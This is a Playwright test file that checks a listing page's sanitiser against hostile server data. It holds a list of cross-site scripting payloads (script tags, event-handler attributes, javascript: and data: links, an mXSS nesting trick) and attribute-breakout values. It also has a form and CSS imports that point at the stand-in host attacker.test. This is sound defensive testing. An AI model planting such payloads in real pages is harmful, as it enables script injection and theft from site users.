import type { Page } from '@playwright/test';
import { expect, presentedAlert, settled, test, visiblePage, visibleTitle } from './support';

// Every way markup could run script, load from elsewhere or navigate the app.
const HOSTILE_HTML = [
  '<script>window.__xss("script")</script>',
  '<img src="x" onerror="window.__xss(\'img\')">',
  '<svg onload="window.__xss(\'svg\')"><circle r="5"></circle></svg>',
  '<div class="clicky" onclick="window.__xss(\'onclick\')" onmouseover="window.__xss(\'hover\')">hover me</div>',
  '<a class="js-link" href="javascript:window.__xss(\'href\')">js link</a>',
  '<a class="js-link-entity" href="jav&#x09;ascript:window.__xss(\'entity\')">entity link</a>',
  '<a class="data-link" href="data:text/html,<script>parent.__xss(\'data\')</script>">data link</a>',
  '<iframe src="javascript:window.__xss(\'iframe\')"></iframe>',
  '<img src="https://tracker.test/pixel.gif">',
  '<style>@import url("https://attacker.test/x.css"); body { background: url("https://attacker.test/bg.png") }</style>',
  '<form action="https://attacker.test/steal"><input name="q" value="x"><button class="form-button">send</button></form>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss(\'mxss\')"></style></mglyph></table></mtext></math>',
  '<object data="javascript:window.__xss(\'object\')"></object>',
  '<body onload="window.__xss(\'body\')">',
  '<p>Plain <b>bold</b> text.</p>',
  '<a class="safe-link" href="https://example.test/manual.pdf">safe link</a>',
].join('\n');

// Shown as text: the payload must read as the characters it is.
const HOSTILE_TEXT = '<img src=x onerror="window.__xss(\'text\')"><script>window.__xss("text")</script>';

const ID = 1018;

function hostileListing(): Record<string, unknown> {
  return {
    id: ID,
    type: 'part',
    listing_name: HOSTILE_TEXT,
    listing_title: HOSTILE_TEXT,
    has_photo: 0,
    visible: true,
    expired: false,
    paypal: 0,
    wanted: 0,
    quantity: 3,
    price: '100<img src=x onerror="window.__xss(\'price\')">',
    price_label: HOSTILE_TEXT,
    currency_symbol: HOSTILE_HTML,
    currency_name: HOSTILE_TEXT,
    dealer_price: HOSTILE_TEXT,
    condition: 'used',
    condition_display: HOSTILE_TEXT,
    part_number: HOSTILE_TEXT,
    in_stock: 1,
    dateupdated: HOSTILE_TEXT,
    preference: 1,
    firstname: HOSTILE_TEXT,
    lastname: HOSTILE_TEXT,
    company: HOSTILE_TEXT,
    country_code: '1',
    phone: 'javascript:window.__xss("tel")',
    country: HOSTILE_TEXT,
    uid: 'x"><img src=x onerror="window.__xss(\'uid\')">',
    rating: 4,
    ratings_count: HOSTILE_TEXT,
    description: HOSTILE_TEXT,
    comments_html: HOSTILE_HTML,
    specs: [{ attribute: HOSTILE_TEXT, val: HOSTILE_TEXT }],
    weight: 10,
    weight_units: HOSTILE_TEXT,
    gtin_type: HOSTILE_TEXT,
    gtin_value: HOSTILE_TEXT,
    awards: [
      {
        name: 'PLM Booth',
        full_name: HOSTILE_TEXT,
        logo: '/images/x.png" onerror="window.__xss(\'award\')',
        owner: 5,
      },
      {
        name: 'Other',
        full_name: 'Other',
        small: '//tracker.test/award.png',
        logo: 'javascript:window.__xss("logo")',
      },
    ],
    webstore: 0,
  };
}

interface Watch {
  /** Calls of the exposed `__xss` function: script that ran. */
  calls: string[];
  dialogs: string[];
  foreign: string[];
  /** What the page's Content-Security-Policy refused, directive first. */
  csp: string[];
}

async function watch(page: Page): Promise<Watch> {
  const seen: Watch = { calls: [], dialogs: [], foreign: [], csp: [] };
  await page.exposeFunction('__xssReport', (label: string) => seen.calls.push(label));
  await page.exposeFunction('__cspReport', (text: string) => seen.csp.push(text));
  await page.addInitScript(() => {
    const w = window as unknown as {
      __xss: (label: string) => void;
      __xssReport: (label: string) => void;
      __cspReport: (text: string) => void;
    };
    w.__xss = (label: string) => void w.__xssReport(String(label));
    document.addEventListener(
      'securitypolicyviolation',
      (e) => void w.__cspReport(`${e.violatedDirective} ${e.blockedURI}`),
    );
  });
  page.on('dialog', (dialog) => {
    seen.dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  page.on('request', (request) => {
    const url = new URL(request.url());
    if (/^(data|blob|about):/.test(url.protocol)) return;
    if (url.hostname !== '127.0.0.1') seen.foreign.push(request.url());
  });
  // Nothing may reach these; if something tries, it is recorded and goes nowhere.
  await page.context().route(/^[a-z]+:\/\/([^/]*\.)?(attacker|tracker)\.test(:\d+)?\//, async (route) => {
    seen.foreign.push(route.request().url());
    await route.abort();
  });
  await page
    .context()
    .route('https://example.test/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>outside</title>' }),
    );
  await page.route('**/ajax/requests/api/json/listing.json?*', (route) =>
    route.fulfill({ contentType: 'application/json', body: JSON.stringify(hostileListing()) }),
  );
  return seen;
}

/**
 * Loads the policy had to stop. Inline handlers are left out: the sanitiser
 * parses the hostile text in an inert document, and Chromium reports the
 * handlers it meets there although none can run; that none reached the page
 * is what `handlersInPage` checks.
 */
function blockedLoads(seen: Watch): string[] {
  return seen.csp.filter((v) => !v.startsWith('script-src-attr '));
}

/** Event-handler attributes and script links anywhere in the page, shadow roots included. */
async function handlersInPage(page: Page): Promise<string[]> {
  return page.evaluate(() => {
    const found: string[] = [];
    const visit = (root: Document | ShadowRoot) => {
      for (const el of root.querySelectorAll('*')) {
        for (const attr of el.attributes) {
          const value = attr.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase();
          if (attr.name.startsWith('on') || /^(javascript|data|vbscript):/.test(value)) {
            found.push(`<${el.localName} ${attr.name}="${attr.value.slice(0, 60)}">`);
          }
        }
        if (el.shadowRoot) visit(el.shadowRoot);
      }
    };
    visit(document);
    return found;
  });
}

function expectNothingRan(seen: Watch): void {
  expect(seen.calls).toEqual([]);
  expect(seen.dialogs).toEqual([]);
  expect(seen.foreign).toEqual([]);
  expect(blockedLoads(seen)).toEqual([]);
}

test.describe('server HTML and text from a hostile listing', () => {
  test('renders as inert formatting and plain text', async ({ page }) => {
    const seen = await watch(page);
    await page.goto(`/tab/listing/${ID}`);
    await expect(visibleTitle(page)).toHaveText(`Listing #${ID}`);
    const listing = visiblePage(page);
    const comments = listing.locator('app-server-html.comments');
    await expect(comments.locator('b')).toHaveText('bold');

    // Text fields keep their characters.
    await expect(listing.locator('.heading')).toHaveText(HOSTILE_TEXT);
    await expect(listing.locator('.plain-description')).toHaveText(HOSTILE_TEXT);

    // Nothing that runs or loads survives in any server-HTML field.
    for (const field of [comments, listing.locator('.price app-server-html')]) {
      await expect(
        field.locator('script, iframe, object, embed, svg, math, style, form, img, body'),
      ).toHaveCount(0);
      await expect(field.locator('[onerror], [onload], [onclick], [onmouseover]')).toHaveCount(0);
      await expect(field.locator('a[href^="javascript:" i], a[href^="data:" i]')).toHaveCount(0);
    }
    await expect(listing.locator('[onerror], [onload], [onclick]')).toHaveCount(0);
    const phone = await listing.locator('a.phone').getAttribute('href');
    expect(phone).toMatch(/^tel:[0-9+*#,;]*$/);

    // Classes and handlers are stripped: the element is found by its text.
    await comments.getByText('hover me').hover();
    await comments.getByText('hover me').click();
    await settled(page);
    expect(await handlersInPage(page)).toEqual([]);
    expectNothingRan(seen);
  });

  test('a javascript: link opens nothing and does not navigate; an https link opens outside', async ({
    page,
  }) => {
    const seen = await watch(page);
    await page.goto(`/tab/listing/${ID}`);
    const listing = visiblePage(page);
    const comments = listing.locator('app-server-html.comments');
    await expect(comments.locator('b')).toHaveText('bold');
    const before = page.url();

    const popups: string[] = [];
    page.context().on('page', (p) => popups.push(p.url()));
    for (const name of ['js link', 'entity link', 'data link']) {
      const link = comments.getByText(name);
      if ((await link.count()) === 0) continue; // dropped whole by the sanitiser
      await link.click();
      await settled(page);
      expect(page.url(), name).toBe(before);
    }
    expect(popups).toEqual([]);
    expect(seen.calls).toEqual([]);

    const popup = page.waitForEvent('popup');
    await comments.getByText('safe link').click();
    const outside = await popup;
    await outside.waitForURL('https://example.test/manual.pdf');
    expect(page.url()).toBe(before);
    expectNothingRan(seen);
  });

  test('an action reply with markup in its status and text runs nothing', async ({ page }) => {
    const seen = await watch(page);
    await page.route('**/ajax/requests/api/json/private/listing/email.json', (route) =>
      route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({ status: HOSTILE_TEXT, msg: HOSTILE_HTML }),
      }),
    );
    await page.goto(`/tab/listing/${ID}`);
    const listing = visiblePage(page);
    await listing.locator('ion-button.contact').first().click();
    const contact = page.locator('ion-modal.contact-sheet').filter({ visible: true });
    await contact.locator('ion-textarea textarea').fill('Hello');
    await contact.locator('ion-button.send').click();
    const alert = await presentedAlert(page);
    await expect(alert.locator('script, img, svg, iframe, [onerror], [onload]')).toHaveCount(0);
    await settled(page);
    expect(await handlersInPage(page)).toEqual([]);
    expectNothingRan(seen);
  });
});
